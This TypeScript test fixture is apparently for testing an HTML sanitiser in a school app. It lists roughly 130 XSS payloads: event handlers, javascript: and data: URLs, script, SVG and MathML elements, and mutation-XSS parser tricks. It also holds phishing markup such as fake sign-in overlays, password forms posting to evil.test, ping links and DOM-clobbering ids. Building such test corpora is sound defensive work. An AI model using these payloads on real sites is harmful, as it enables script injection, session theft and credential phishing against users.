/**
 * Hostile HTML of the kinds a school server's page text could carry: script in every form a
 * browser runs it, addresses that navigate or run, markup that takes the app's looks, and the
 * parser tricks that turn sanitised markup live again. Every payload that runs calls alert().
 */
export interface HostilePayload {
  /**
   * The final name is what identifies a payload. Entries from the handlers list get the prefix
   * "handler " when the lists are joined, so 'onerror' becomes 'handler onerror', while names from
   * the other three lists pass through unchanged. runsUnsanitised refers to payloads by this final
   * text and is typed as plain strings, so the compiler does not notice a name changed in one
   * place only: renaming 'upper-case' in its list also means changing 'handler upper-case' there.
   * Nothing here rejects a duplicate, so a new name has to differ from the existing ones to stay
   * unambiguous.
   */
  name: string;
  html: string;
}

/**
 * The call most payloads embed. It has no quotes, blanks or angle brackets, so the same text fits
 * a double-quoted attribute, a single-quoted string inside one, an address and an unquoted value:
 * onerror=${run}> becomes onerror=alert(1)>, where a blank or a ">" would end the value early. It
 * must also stay a plain call, because the framed documents put "parent." in front of it to reach
 * the page that holds them. Entries that encode or split the call write it out by hand, so a
 * change here has to be repeated in those.
 */
const run = 'alert(1)';

/** Handler attributes, each on an element that can fire it. */
const handlers: [string, string][] = [
  ['onerror', `<img src="x:" onerror="${run}">`],
  ['onload', `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="${run}">`],
  ['onclick', `<p onclick="${run}">tap</p>`],
  ['ondblclick', `<p ondblclick="${run}">tap</p>`],
  ['onmouseover', `<b onmouseover="${run}">hover</b>`],
  ['onmouseenter', `<i onmouseenter="${run}">hover</i>`],
  ['onmousedown', `<span onmousedown="${run}">x</span>`],
  ['onpointerdown', `<div onpointerdown="${run}">x</div>`],
  ['onpointerover', `<div onpointerover="${run}">x</div>`],
  ['ontouchstart', `<div ontouchstart="${run}">x</div>`],
  ['onfocus with autofocus', `<div tabindex="1" autofocus onfocus="${run}">x</div>`],
  ['onfocusin', `<a tabindex="0" onfocusin="${run}">x</a>`],
  ['onblur', `<div tabindex="1" onblur="${run}">x</div>`],
  ['onkeydown', `<div tabindex="1" onkeydown="${run}">x</div>`],
  ['oninput', `<div contenteditable oninput="${run}">x</div>`],
  ['onbeforeinput', `<div contenteditable onbeforeinput="${run}">x</div>`],
  ['ontoggle', `<details open ontoggle="${run}"><summary>s</summary>x</details>`],
  ['onanimationstart', `<div onanimationstart="${run}">x</div>`],
  ['ontransitionend', `<div ontransitionend="${run}">x</div>`],
  ['onscroll', `<div onscroll="${run}">x</div>`],
  ['onwheel', `<div onwheel="${run}">x</div>`],
  ['oncopy', `<div oncopy="${run}">x</div>`],
  ['onpaste', `<div onpaste="${run}">x</div>`],
  ['oncontextmenu', `<div oncontextmenu="${run}">x</div>`],
  ['ondragstart', `<div draggable="true" ondragstart="${run}">x</div>`],
  ['ondrop', `<div ondrop="${run}">x</div>`],
  ['onplay', `<video autoplay muted onplay="${run}"></video>`],
  ['onloadstart', `<video src="x:" onloadstart="${run}"></video>`],
  ['on a source', `<audio><source src="x:" onerror="${run}"></audio>`],
  ['on a track', `<video><track src="x:" onerror="${run}"></video>`],
  ['on a body', `<body onload="${run}">`],
  ['on a table cell', `<table><tr><td onclick="${run}">x</td></tr></table>`],
  ['on a list item', `<ul><li onmouseover="${run}">x</li></ul>`],
  ['on a picture', `<picture><img src="x:" onerror="${run}"></picture>`],
  ['on a marquee', `<marquee onstart="${run}">x</marquee>`],
  ['upper-case', `<IMG SRC="x:" ONERROR="${run}">`],
  ['without quotes', `<img src=x: onerror=${run}>`],
  ['slash-separated', `<img/src="x:"/onerror="${run}">`],
  ['tab-separated', `<img\tsrc="x:"\tonerror="${run}">`],
  ['newline-separated', `<img\nsrc="x:"\nonerror="${run}">`],
  ['entity-encoded', '<img src="x:" onerror="&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;">'],
  ['backtick call', '<img src="x:" onerror="alert`1`">'],
  ['through eval', `<img src="x:" onerror="eval('ale'+'rt(1)')">`],
  ['through window', `<img src="x:" onerror="window['al'+'ert'](1)">`],
  ['through a timer', `<img src="x:" onerror="setTimeout('${run}')">`],
  ['through a callback', '<img src="x:" onerror="[1].find(alert)">'],
];

/** Addresses that run script or load active content, in the attributes that take addresses. */
const addresses: [string, string][] = [
  ['javascript: link', `<a href="javascript:${run}">x</a>`],
  ['cased javascript: link', `<a href="JaVaScRiPt:${run}">x</a>`],
  ['javascript: link with leading blanks', `<a href="  javascript:${run}">x</a>`],
  ['javascript: link with a tab', `<a href="java\tscript:${run}">x</a>`],
  ['javascript: link with a newline', `<a href="java\nscript:${run}">x</a>`],
  ['javascript: link, entity-encoded', `<a href="&#106;avascript:${run}">x</a>`],
  ['javascript: link, hex entities', `<a href="&#x6A;&#x61;vascript:${run}">x</a>`],
  ['javascript: link, named entity colon', `<a href="javascript&colon;${run}">x</a>`],
  ['javascript: link with a NUL', `<a href="java\u0000script:${run}">x</a>`],
  ['javascript: link, percent-encoded body', '<a href="javascript:%61lert(1)">x</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data: HTML link', `<a href="data:text/html,<script>${run}</script>">x</a>`],
  [
    'data: base64 link',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  ],
  [
    'data: SVG picture',
    `<img src="data:image/svg+xml,<svg onload=${run} xmlns='http://www.w3.org/2000/svg'/>">`,
  ],
  ['javascript: picture', `<img src="javascript:${run}">`],
  ['javascript: form action', `<form action="javascript:${run}"><button>go</button></form>`],
  ['javascript: formaction', `<form><button formaction="javascript:${run}">go</button></form>`],
  [
    'javascript: input formaction',
    `<form><input type="submit" formaction="javascript:${run}"></form>`,
  ],
  [
    'javascript: area',
    `<img src="x:" usemap="#m"><map name="m"><area shape="rect" coords="0,0,500,500" href="javascript:${run}"></map>`,
  ],
  [
    'javascript: in an SVG link',
    `<svg><a xlink:href="javascript:${run}"><text y="20">x</text></a></svg>`,
  ],
  [
    'javascript: in an SVG href',
    `<svg><a href="javascript:${run}"><text y="20">x</text></a></svg>`,
  ],
  ['javascript: in a MathML link', `<math><mi href="javascript:${run}">x</mi></math>`],
  ['javascript: in a frame', `<iframe src="javascript:${run}"></iframe>`],
  ['javascript: in an object', `<object data="javascript:${run}"></object>`],
  ['javascript: in an embed', `<embed src="javascript:${run}">`],
  ['javascript: video poster', `<video poster="javascript:${run}"></video>`],
  ['javascript: in a base address', `<base href="javascript:${run}//"><a href="x">x</a>`],
  ['javascript: background', `<table background="javascript:${run}"><tr><td>x</td></tr></table>`],
];

/** Elements that run script themselves or load a document of their own. */
const elements: [string, string][] = [
  ['script element', `<script>${run}</script>`],
  ['script with a source', '<script src="data:text/javascript,alert(1)"></script>'],
  ['script in upper case', `<SCRIPT>${run}</SCRIPT>`],
  ['script split by a comment', `<scr<!-- -->ipt>${run}</script>`],
  ['nested script tags', `<scr<script>ipt>${run}</scr</script>ipt>`],
  ['SVG script', `<svg><script>${run}</script></svg>`],
  ['SVG onload', `<svg onload="${run}"></svg>`],
  ['SVG animate', `<svg><animate onbegin="${run}" attributeName="x" dur="1s"></animate></svg>`],
  [
    'SVG set href',
    `<svg><a><set attributeName="href" to="javascript:${run}"/><text y="20">x</text></a></svg>`,
  ],
  [
    'SVG foreignObject',
    `<svg><foreignObject><img src="x:" onerror="${run}"></foreignObject></svg>`,
  ],
  [
    'SVG use of data',
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x:' onerror='${run}'/></svg>#x"/></svg>`,
  ],
  ['MathML with HTML inside', `<math><mtext><img src="x:" onerror="${run}"></mtext></math>`],
  ['frame with a document', `<iframe srcdoc="<script>parent.${run}</script>"></iframe>`],
  ['frame with a source', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['frameset', `<frameset onload="${run}"></frameset>`],
  ['object with HTML', `<object data="data:text/html,<script>parent.${run}</script>"></object>`],
  [
    'embed with SVG',
    `<embed src="data:image/svg+xml,<svg onload='parent.${run}' xmlns='http://www.w3.org/2000/svg'/>">`,
  ],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${run}">`],
  ['meta refresh away', '<meta http-equiv="refresh" content="0;url=https://evil.test/">'],
  ['link to a stylesheet', '<link rel="stylesheet" href="https://evil.test/look.css">'],
  ['link import', '<link rel="import" href="https://evil.test/x.html">'],
  ['template with script', `<template><script>${run}</script></template><p>x</p>`],
  ['portal', '<portal src="https://evil.test/"></portal>'],
  ['noscript trick', `<noscript><p title="</noscript><img src=x: onerror=${run}>"></noscript>`],
  ['noembed trick', `<noembed><img title="</noembed><img src=x: onerror=${run}>"></noembed>`],
  ['noframes trick', `<noframes><img title="</noframes><img src=x: onerror=${run}>"></noframes>`],
  ['textarea trick', `<textarea><img title="</textarea><img src=x: onerror=${run}>"></textarea>`],
  ['title trick', `<title><img title="</title><img src=x: onerror=${run}>"></title>`],
  ['xmp trick', `<xmp><img title="</xmp><img src=x: onerror=${run}>"></xmp>`],
  ['style element trick', `<style><img title="</style><img src=x: onerror=${run}>"></style>`],
  ['iframe text trick', `<iframe><img title="</iframe><img src=x: onerror=${run}>"></iframe>`],
  ['comment trick', `<!--<img src="--><img src=x: onerror=${run}//">`],
  ['CDATA in SVG', `<svg><![CDATA[><img src=x: onerror=${run}>]]></svg>`],
  ['SVG style reparsed', `<svg></p><style><a id="</style><img src=x: onerror=${run}>">`],
  ['MathML style reparsed', `<math><mtext><table><mglyph><style><img src=x: onerror=${run}>`],
  [
    'form in a table',
    `<form><math><mtext></form><form><mglyph><style></math><img src=x: onerror=${run}>`,
  ],
  [
    'select trick',
    `<select><template><style><img src=x: onerror=${run}></style></template></select>`,
  ],
  ['unclosed attribute', `<img src="x:" alt="<script>${run}</script>`],
  ['attribute with a script close', `<p title="</p><script>${run}</script>">x</p>`],
  ['handler behind an unknown element', `<x onclick="${run}">x</x>`],
  ['custom element', `<my-card onclick="${run}">x</my-card>`],
  ['is attribute', `<p is="x-run" onclick="${run}">x</p>`],
  ['slot with a handler', `<slot onclick="${run}">x</slot>`],
];

/** Markup that would take the app's looks or its navigation, or clobber its globals. */
const looks: [string, string][] = [
  [
    'the app full-screen layer class',
    '<div class="overlay fullScreen"><h1>Sign in again</h1></div>',
  ],
  ['any class', '<p class="primaryButton">x</p>'],
  ['an id over a global', '<img id="root" src="x:"><form id="location"></form>'],
  ['a name over the document', '<img name="cookie" src="x:"><img name="body" src="x:">'],
  ['a style attribute', '<div style="position:fixed;inset:0;background:#fff">Sign in</div>'],
  ['a style element', '<style>*{display:none}body::after{content:"Sign in"}</style>'],
  ['an open dialog', '<dialog open>Your session has ended: sign in again</dialog>'],
  ['a popover', '<div popover id="p">x</div><button popovertarget="p">open</button>'],
  ['an ordinary link', '<a href="https://evil.test/login">Sign in again</a>'],
  ['a link to the storage folder', '<a href="/storage/study/token-probe.svg">the file</a>'],
  [
    'an image map to storage',
    '<img src="x:" usemap="#m" width="400" height="400"><map name="m"><area shape="rect" coords="0,0,400,400" href="/storage/study/token-probe.svg"></map>',
  ],
  [
    'a form posting away',
    '<form action="https://evil.test/"><input name="password" type="password"><button>Sign in</button></form>',
  ],
  ['a button with formaction', '<button formaction="https://evil.test/">Sign in</button>'],
  ['a link with a ping', '<a href="#x" ping="https://evil.test/">x</a>'],
  ['a target frame', '<a href="https://evil.test" target="_top">x</a>'],
  ['a fragment link', '<a href="#root">x</a>'],
];

/** The whole corpus, in the order above. */
export const hostileHtml: readonly HostilePayload[] = [
  ...handlers.map(([name, html]) => ({ name: `handler ${name}`, html })),
  ...addresses.map(([name, html]) => ({ name, html })),
  ...elements.map(([name, html]) => ({ name, html })),
  ...looks.map(([name, html]) => ({ name, html })),
];

/** Payloads that run in the browser when nothing sanitises them: the harness must see these. */
export const runsUnsanitised: readonly string[] = [
  'handler onerror',
  'handler onclick',
  'handler ontoggle',
  'handler upper-case',
  'handler entity-encoded',
  'javascript: link',
  'javascript: link, entity-encoded',
  'javascript: area',
  'script element',
  'SVG onload',
  'frame with a document',
  'noscript trick',
];
